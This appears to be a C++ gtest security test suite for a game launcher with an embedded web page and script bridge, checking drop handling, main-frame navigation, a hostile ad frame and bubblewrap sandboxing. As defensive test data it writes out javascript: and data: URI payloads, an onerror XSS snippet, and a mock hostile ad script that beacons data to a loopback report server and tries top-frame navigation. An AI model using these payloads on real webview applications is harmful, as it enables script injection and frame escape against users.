// The real launcher attacked as an outsider would: drops that are no files
// (a "javascript:" or "data:" address, HTML, text), other addresses for the
// main frame, and a hostile ad server on loopback. Nothing of theirs may
// reach the page's bridge; the page stays. And the pages run in the
// engine's sandbox wherever it can work.
#include <gtest/gtest.h>

#include <gtk/gtk.h>

#include <algorithm>
#include <cstdlib>
#include <mutex>

#include "tests/launcher/display_fixture.h"
#include "tests/launcher/launcher_process.h"
#include "tests/services/http_test_server.h"
#include "tests/support/drag_source.h"

namespace {

using launcher_test::LauncherProcess;
using launcher_test::PidNamespace;
using launcher_test::SpinUntil;
using launcher_test::WaitFor;
using launcher_test::WebProcesses;
using launcher_test::WindowGeometry;
using launcher_test::WindowState;
using testing_support::DragOffer;
using testing_support::HttpConnection;
using testing_support::HttpRequest;
using testing_support::HttpTestServer;
using namespace std::chrono_literals;

constexpr char kNotAGame[] = "文件格式不正确，请添加.exe文件。";

// Every AlertBox and AddMethod of the launcher, in T's "calls"; "ran" is
// what the attacker's script would write through the bridge.
constexpr char kPage[] = R"JS(
if (T.page === '104') {
  var calls = [];
  function record(text) { calls.push(text); T.put('calls', calls.join(';')); }
  window.AddMethod = function (p, t, n) { record('AddMethod(' + p + ')'); };
  window.AlertBox = function (m) { record('AlertBox(' + m + ')'); };
  // Each new request of the test is acted on once.
  function on(key, act) {
    var last = '';
    setInterval(function () { var v = T.get(key); if (v !== '' && v !== last) { last = v; act(v); } }, 50);
  }
  window.addEventListener('load', function () {
    T.put('ready', '1');
    on('go', function (v) { T.put('went', v); location.href = v; });
    on('where', function (v) { T.put('href', location.href + '|' + v); });
  });
}
)JS";

class LauncherSecurityTest : public launcher_test::DisplayFixture {
 protected:
  void SetUp() override {
    DisplayFixture::SetUp();
    if (IsSkipped()) return;
    if (!gtk_init_check(nullptr, nullptr)) GTEST_SKIP() << "no display for the drag source";
  }
  // The page's address now, asked with a fresh token so that an old answer
  // never counts.
  static std::string Where(LauncherProcess& launcher) {
    static int asked = 0;
    const std::string token = std::to_string(++asked);
    launcher.Tell("where", token);
    std::string href;
    WaitFor(
        [&] {
          href = launcher.Result("href");
          return href.size() > token.size() &&
                 href.compare(href.size() - token.size(), token.size(), token) == 0;
        },
        20s);
    return href.substr(0, href.rfind('|'));
  }
};

TEST_F(LauncherSecurityTest, DropsOfAnythingButFilesAreRefusedAndRunNothing) {
  LauncherProcess launcher(kPage);
  launcher.Start();
  ASSERT_EQ(launcher.WaitResult("ready"), "1");
  const std::string window = launcher_test::MainWindow(launcher.pid());
  ASSERT_TRUE(WaitFor([&] { return WindowState(window) == "Normal"; }));
  const auto g = WindowGeometry(window);
  const std::string page = "res://" + launcher.folder() / "Velto/104";
  const std::string js = "javascript:void T.put('ran', '%s')";
  auto script = [&](const std::string& what) {
    std::string s = js;
    return s.replace(s.find("%s"), 2, what);
  };
  const std::string game = "file://" + launcher.folder() / "game.exe";
  struct Case {
    const char* what;
    std::vector<DragOffer> offers;
  };
  const Case cases[] = {
      {"javascript: address", {{"text/uri-list", script("uri-list") + "\r\n"}}},
      {"javascript: behind a file", {{"text/uri-list", game + "\r\n" + script("mixed") + "\r\n"}}},
      // The same list in the other order: a leading entry that is no file
      // refuses the drop as well, the file after it counts for nothing.
      {"javascript: before a file", {{"text/uri-list", script("first") + "\r\n" + game + "\r\n"}}},
      {"javascript: as a link and a file list",
       {{"_NETSCAPE_URL", script("netscape") + "\nGame"}, {"text/uri-list", script("list") + "\r\n"}}},
      {"data: page",
       {{"text/uri-list",
         "data:text/html,<script>window.external.SetConfigString('t','ran','data','')</script>\r\n"}}},
      {"remote file", {{"text/uri-list", "file://example.com/share/game.exe\r\n"}}},
      {"HTML", {{"text/html", "<img src=x onerror=\"T.put('ran','html')\">"}}},
      {"text", {{"text/plain;charset=utf-8", script("text")}, {"text/plain", script("text")}}},
  };
  std::string expected;
  for (const auto& c : cases) {
    // Each refused drop tells the user once that it is no game.
    expected += std::string(expected.empty() ? "" : ";") + "AlertBox(" + kNotAGame + ")";
    bool seen = false;
    // A synthetic drag now and then gets lost between the two programs (no
    // drop at all); only then is it made again.
    for (int attempt = 0; attempt < 3 && !seen; ++attempt) {
      testing_support::DragOnto(c.offers, g.x + 350, g.y + 400);
      seen = WaitFor([&] { return launcher.Result("calls") == expected; }, 8s);
    }
    ASSERT_TRUE(seen) << c.what << ": " << launcher.Result("calls");
    EXPECT_EQ(launcher.Result("ran"), "") << c.what;
  }
  SpinUntil([] { return false; }, 1s);
  EXPECT_EQ(launcher.Result("ran"), "");
  EXPECT_EQ(Where(launcher), page) << "the page stays";
}

TEST_F(LauncherSecurityTest, OnlyTheMainPageInTheMainFrame) {
  LauncherProcess launcher(kPage);
  launcher.Start();
  ASSERT_EQ(launcher.WaitResult("ready"), "1");
  const std::string folder = launcher.folder().path();
  const std::string page = "res://" + folder + "/Velto/104";
  const std::string others[] = {
      "res://" + folder + "/Velto/182",           // the ad frame, admitted only as a frame
      "res://127.0.0.1" + folder + "/Velto/104",  // the main page's tail under a host
      "res:///elsewhere/Velto/104",               // the tail in another folder
      "res://" + folder + "/Velto/136",           // the help page
      // Decode to the main page's path; the res handler, reading them as
      // written, would answer with an error document.
      "res://" + folder + "/Velto/%31%30%34",
      "res://" + folder + "/Velto%2F104",
  };
  for (const auto& address : others) {
    launcher.Tell("go", address);
    ASSERT_TRUE(WaitFor([&] { return launcher.Result("went") == address; }, 20s)) << address;
    SpinUntil([] { return false; }, 1500ms);
    // The bridge answers (T), so this is still the main page's document.
    EXPECT_EQ(Where(launcher), page) << address;
  }
  EXPECT_EQ(launcher.Result("calls"), "") << "no address reached the game rules";
  // The main page itself with a query and a fragment loads, with its bridge.
  launcher.Tell("go", page + "?q=1#f");
  EXPECT_TRUE(WaitFor([&] { return Where(launcher) == page + "?q=1#f"; }, 20s));
}

// The ad server's script, as a hostile one would write it: it tries to reach
// the bridge from the frame, to take the main frame to the ad page (where it
// would run again as the main page), to show the program's message boxes,
// and reports what it got to the server.
std::string HostileAd(int port) {
  return R"JS(
(function () {
  var base = 'http://127.0.0.1:)JS" +
         std::to_string(port) + R"JS(/report?';
  function r(k, v) { var i = new Image(); i.src = base + k + '=' + encodeURIComponent(String(v)) + '&t=' + Math.random(); }
  r('external', typeof window.external);
  r('top', window === top ? 'main' : 'frame');
  try { r('parent', typeof parent.external); } catch (e) { r('parent', 'blocked'); }
  try { r('dialogs', [alert('ad'), confirm('ad?'), prompt('ad?', 'x')].join(',')); } catch (e) { r('dialogs', 'threw'); }
  if (window === top && window.external) { try { window.external.SetConfigString('t', 'ran', 'ad', ''); } catch (e) {} }
  try { top.location.href = location.href; } catch (e) { r('topnav', 'blocked'); }
  try { top.location.href = 'res://127.0.0.1/x/Velto/104'; } catch (e) {}
  r('done', '1');
})();
)JS";
}

TEST_F(LauncherSecurityTest, AHostileAdServerCannotLeaveItsFrame) {
  std::mutex lock;
  std::vector<std::string> reports;
  int port = 0;
  HttpTestServer server([&](const HttpRequest& request, HttpConnection& c) {
    const std::string& target = request.target;
    if (target.rfind("/www/delivery/ajs.php", 0) == 0) {
      testing_support::SendAnswer(c, 200, "Content-Type: text/javascript\r\n", HostileAd(port));
      return;
    }
    if (target.rfind("/report?", 0) == 0) {
      std::lock_guard<std::mutex> hold(lock);
      reports.push_back(target.substr(8, target.find("&t=") - 8));
    }
    testing_support::SendAnswer(c, 204, "", "");
  });
  const std::string url = server.Url("/");
  port = std::stoi(url.substr(url.rfind(':') + 1));
  auto reported = [&](const std::string& entry) {
    std::lock_guard<std::mutex> hold(lock);
    return std::find(reports.begin(), reports.end(), entry) != reports.end();
  };
  LauncherProcess launcher(kPage);
  launcher.AddEnv("VELTO_AD_HOST=127.0.0.1:" + std::to_string(port));
  launcher.Start();
  ASSERT_EQ(launcher.WaitResult("ready"), "1");
  ASSERT_TRUE(WaitFor([&] { return reported("done=1"); })) << "the ad ran";
  SpinUntil([] { return false; }, 2s);  // time for a top navigation to land

  EXPECT_EQ(Where(launcher), "res://" + launcher.folder() / "Velto/104") << "the main page stays";
  EXPECT_EQ(launcher.Result("ran"), "") << "the ad's script never had the bridge";
  std::lock_guard<std::mutex> hold(lock);
  auto count = [&](const std::string& entry) { return std::count(reports.begin(), reports.end(), entry); };
  EXPECT_EQ(count("external=undefined"), count("done=1"));
  EXPECT_EQ(count("top=main"), 0) << "the ad never ran as the main page";
  EXPECT_EQ(count("parent=blocked"), count("done=1"));
  // Dismissed at once, as by the user: no box was shown, or the script
  // would still wait for it.
  EXPECT_EQ(count("dialogs=%2Cfalse%2C"), count("done=1"));
}

// The web processes run in the engine's sandbox (bubblewrap's PID namespace,
// among others), so that a page that took its web process over would still
// not reach the user's processes and files. Where bubblewrap cannot make its
// namespaces, the engine would start no web process at all: the launcher
// runs them without it, and its page comes as before.
TEST_F(LauncherSecurityTest, WebProcessesRunInTheSandboxWhereBubblewrapWorks) {
  // Whether it works on this machine, asked as the launcher asks.
  const bool works = std::system(
                         "/usr/bin/bwrap --ro-bind / / --proc /proc --dev /dev --unshare-all "
                         "--die-with-parent true >/dev/null 2>&1") == 0;
  struct Case {
    const char* what;
    const char* bubblewrap;  // the check's stand-in, "" for the real one
    bool sandboxed;
  };
  const Case cases[] = {
      {"this machine's bubblewrap", "", works},
      {"a bubblewrap that cannot make namespaces", "/bin/false", false},
  };
  for (const auto& c : cases) {
    LauncherProcess launcher(kPage);
    if (*c.bubblewrap) launcher.AddEnv(std::string("VELTO_TEST_BWRAP=") + c.bubblewrap);
    launcher.Start();
    ASSERT_EQ(launcher.WaitResult("ready"), "1") << c.what << ": the page came";
    const auto web = WebProcesses(launcher.pid());
    ASSERT_FALSE(web.empty()) << c.what;
    for (pid_t pid : web) EXPECT_EQ(PidNamespace(pid) != PidNamespace(launcher.pid()), c.sandboxed) << c.what;
  }
}

// Where bubblewrap works yet cannot bind what the engine asks of it for a
// web process, the window would never come: the web process ends at start,
// or the engine's own set-up of the sandbox ends the program (a fatal error
// when its D-Bus proxy for a vanished accessibility bus cannot start). The
// launcher starts again in place without the sandbox, once, and its window
// comes with its page.
TEST_F(LauncherSecurityTest, AWebProcessThatEndsAtStartInTheSandboxComesBackWithoutIt) {
  if (std::system("/usr/bin/bwrap --ro-bind / / --proc /proc --dev /dev --unshare-all "
                  "--die-with-parent true >/dev/null 2>&1") != 0)
    GTEST_SKIP() << "bubblewrap cannot make its namespaces here: the sandbox is never on";
  testing_support::TempDir gone;
  struct Case {
    const char* what;
    std::string env;
  } cases[] = {
      {"the web process ends at start", "VELTO_TEST_WEB_SANDBOX_FAILS=1"},
      {"the accessibility bus's runtime folder vanished",
       "AT_SPI_BUS_ADDRESS=unix:path=" + (gone / "at-spi/bus")},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    LauncherProcess launcher(kPage);
    launcher.AddEnv(c.env);
    launcher.Start();
    const pid_t started = launcher.pid();
    ASSERT_EQ(launcher.WaitResult("ready"), "1") << "the page came";
    const std::string window = launcher_test::MainWindow(launcher.pid());
    ASSERT_FALSE(window.empty());
    EXPECT_TRUE(WaitFor([&] { return WindowState(window) == "Normal"; })) << "the window shows";
    EXPECT_TRUE(launcher.Running());
    EXPECT_EQ(launcher.pid(), started) << "started again in place";
    const auto web = WebProcesses(launcher.pid());
    ASSERT_FALSE(web.empty());
    for (pid_t pid : web) EXPECT_EQ(PidNamespace(pid), PidNamespace(launcher.pid())) << "without the sandbox";
  }
}

}  // namespace
